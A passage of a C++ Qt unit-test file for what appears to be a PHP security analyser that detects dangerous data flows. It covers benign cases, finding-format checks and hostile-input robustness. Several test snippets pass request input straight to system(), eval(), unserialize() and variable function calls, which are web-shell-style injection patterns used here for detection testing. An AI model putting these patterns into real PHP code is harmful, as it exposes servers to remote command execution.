        << QByteArray("<?php $r = new ReflectionFunction('strtoupper'); echo $r->invoke($_GET['q']);") << "-";
    QTest::newRow("closure in a variable, fixed command")
        << QByteArray("<?php $up = function ($s) { return `uptime`; }; echo $up($_GET['x']);") << "-";
    QTest::newRow("destructor with a fixed command, input unserialised")
        << QByteArray("<?php class Lock { public $file; function __destruct() { exec('rm -f /tmp/app.lock'); "
                      "echo $this->file; } }\n$prefs = unserialize($_COOKIE['prefs']);")
        << "-";
    QTest::newRow("magic method run on a local cache")
        << QByteArray("<?php class Job { public $cmd; function __wakeup() { system($this->cmd); } }\n"
                      "$jobs = unserialize(file_get_contents(__DIR__ . '/queue.dat'));")
        << "-";
    QTest::newRow("listed bytes mapped, no call")
        << QByteArray("<?php $tags = implode(', ', array_map('ucfirst', array('red', 'green'))); echo $tags;")
        << "-";
    QTest::newRow("template compiled, then included")
        << QByteArray("<?php $c = 'cache/' . md5($name) . '.php'; file_put_contents($c, compile($tpl)); "
                      "include $c;")
        << "-";
    QTest::newRow("image size read")
        << QByteArray("<?php $s = getimagesize($_FILES['a']['tmp_name']); echo $s[0] . 'x' . $s[1];") << "-";
    QTest::newRow("contact form to a fixed address")
        << QByteArray("<?php mail('info@example.com', 'Contact', $_POST['message'], 'Reply-To: ' . "
                      "$_POST['email']);")
        << "-";
    QTest::newRow("own database, request values bound")
        << QByteArray("<?php $db = new mysqli($cfg['host'], $cfg['user'], $cfg['pass']); $s = "
                      "$db->prepare('SELECT * FROM t WHERE id = ?'); $s->bind_param('i', $_GET['id']); "
                      "$db->query($_GET['q']);")
        << "-";
    QTest::newRow("sorted with a closure")
        << QByteArray("<?php $list = $_GET['l']; usort($list, function ($a, $b) { return $a <=> $b; });")
        << "-";
    QTest::newRow("error handler logging the message")
        << QByteArray("<?php set_error_handler(function ($n, $m) { error_log($m); });\n"
                      "trigger_error('bad input: ' . $_POST['m'], E_USER_WARNING);")
        << "-";
    QTest::newRow("SQL function of our own")
        << QByteArray("<?php $db = new SQLite3('a.db'); $db->createFunction('lower8', 'mb_strtolower'); "
                      "$db->query('SELECT lower8(name) FROM t');")
        << "-";
    QTest::newRow("session holding the user's name")
        << QByteArray("<?php session_start(); $_SESSION['name'] = $_POST['name']; "
                      "echo htmlspecialchars($_SESSION['name']); eval('return 1;');")
        << "-";
    // Calls that appear only inside comments must not be analysed.
    QTest::newRow("commented out") << QByteArray(
                                          "<?php /* eval($_POST['x']); */ // system($_GET['c']);\n echo 1;")
                                   << "-";
    // The calls sit inside a single-quoted string that is only echoed.
    QTest::newRow("quoted code") << QByteArray("<?php echo 'eval($_POST[1]); system($_GET[2]);';") << "-";
    // A name written whole as a literal is not hidden, so calling it through a variable gives no
    // finding.
    QTest::newRow("plain literal name") << QByteArray("<?php $f = 'assert'; $f($cond);") << "-";
    // Text outside the PHP tags is HTML and is not analysed as code.
    QTest::newRow("html outside code")
        << QByteArray("<p>system($_GET['c'])</p><?php echo date('Y'); ?>") << "-";
    // The HTML field shares the variable's name, but the code assigns a constant before use,
    // unlike the register_globals row.
    QTest::newRow("field set before use")
        << QByteArray("<input name=\"cmd\"><?php $cmd = 'date'; system($cmd);") << "-";
    // The base64 text of a repeated byte, with one letter swapped, is assigned but never decoded
    // or run.
    QTest::newRow("packed data without execution")
        << QByteArray("<?php $logo = '" + QByteArray(3000, 'x').toBase64().replace('e', 'Q') + "';") << "-";
    QTest::newRow("own decoder, result printed, callee from a variable")
        << QByteArray("<?php function d($s) { $o = ''; foreach (str_split($s) as $c) $o .= chr(ord($c) ^ 1); "
                      "return $o; } echo d('`cb'); $f = $handlers[$name]; $f(d('x'));")
        << "-";
    // A large blob alone gives only the unconfirmed packed finding. The eval here runs a fixed
    // string, so there is no confirmed unpacked finding.
    QTest::newRow("blob shown, other code run")
        << "<?php $img = '" + encodedBlob(70000) + "'; echo base64_decode($img); eval('return 1;');"
        << "zv_php_flow_packed?";
}

// Both paths must give the same sorted list, so every row has to trip the marks rule and leave the
// same findings after the rule pass.
void TestZvPhpAnalysis::flows()
{
    QFETCH(QByteArray, code);
    QFETCH(QString, rules);
    QCOMPARE(rulesOf(analyse(code)), rules);
    QCOMPARE(rulesOf(analyseAfterRules(code)), rules);
}

// Every sink in the code is fed from the same GET variable. Each finding must have a type starting
// with "PHP", no spaces or dashes in type or advice, a non-empty advice, a score from 30 to 95,
// and a rule name with the zv_php_flow_ prefix.
void TestZvPhpAnalysis::findingsAreWellFormed()
{
    // One of each kind; the front end splits the description on its dash.
    const QByteArray code = "<?php $a = $_GET['a']; system($a); eval($a); $a($a); include $a; "
                            "file_put_contents($a, $a); usort($x, $a); preg_replace('/x/e', $a, 'x');";
    const Analysis::Result r = analyse(code);
    // The check is at least six rather than an exact count, so extra findings from the same sinks
    // still pass.
    QVERIFY(r.findings.size() >= 6);
    for (const Analysis::Finding& f : r.findings) {
        QVERIFY2(QString::fromStdString(f.type).startsWith("PHP"), f.type.c_str());
        QVERIFY(f.type.find(' ') == std::string::npos && f.type.find('-') == std::string::npos);
        QVERIFY(f.advice.find('-') == std::string::npos && !f.advice.empty());
        QVERIFY(f.score >= 30 && f.score <= 95);
        // rfind with starting position 0 can only match at the start, so this is a starts-with
        // test.
        QVERIFY(f.rule.rfind("zv_php_flow_", 0) == 0);
    }
}

void TestZvPhpAnalysis::hostileInputStaysBounded()
{
    // Deep nesting, unterminated literals and heredocs, a huge fold: the
    // analysis returns without crashing and without unbounded strings.
    const QByteArray deep = "<?php $x = " + QByteArray(200000, '(') + "1;";
    // 200000 opening parentheses with none closed must finish with no findings at all.
    QCOMPARE(rulesOf(analyse(deep)), QString("-"));
    // The unclosed quote swallows the rest of the file, so the eval inside is string text and
    // gives no finding.
    QCOMPARE(rulesOf(analyse("<?php $a = 'never closed; eval($_POST[1]);")), QString("-"));
    // The heredoc has no closing label, so the system call stays inside it.
    QCOMPARE(rulesOf(analyse("<?php $a = <<<EOT\nsystem($_GET[1]);\n")), QString("-"));
    // Each of the 40 appends doubles $a. Done literally, 16 bytes would grow to 16 times 2 to the
    // 40th power, about 17.6 trillion bytes.
    QByteArray doubling = "<?php $a = 'xxxxxxxxxxxxxxxx';";
    for (int i = 0; i < 40; ++i)
        doubling += " $a .= $a;";
    doubling += " $a($_GET[1]);";
    const Analysis::Result r = analyse(doubling);
    // The normalised text may be at most twice the source length, so folding this chain has to
    // stop long before its literal size.
    QVERIFY(r.normalised.size() <= size_t(doubling.size()) * 2);
    // An interpolation brace opened inside a double-quoted string is never closed, so the system
    // call after it stays in the string and gives no finding.
    QCOMPARE(rulesOf(analyse("<?php $b = \"{$a[\"); system($_GET['c'])")), QString("-"));
}

// QTEST_GUILESS_MAIN builds main on a QCoreApplication. Including the moc output is needed because
// the Q_OBJECT class is declared in this .cpp file.
QTEST_GUILESS_MAIN(TestZvPhpAnalysis)
#include "tst_zv_php_analysis.moc"
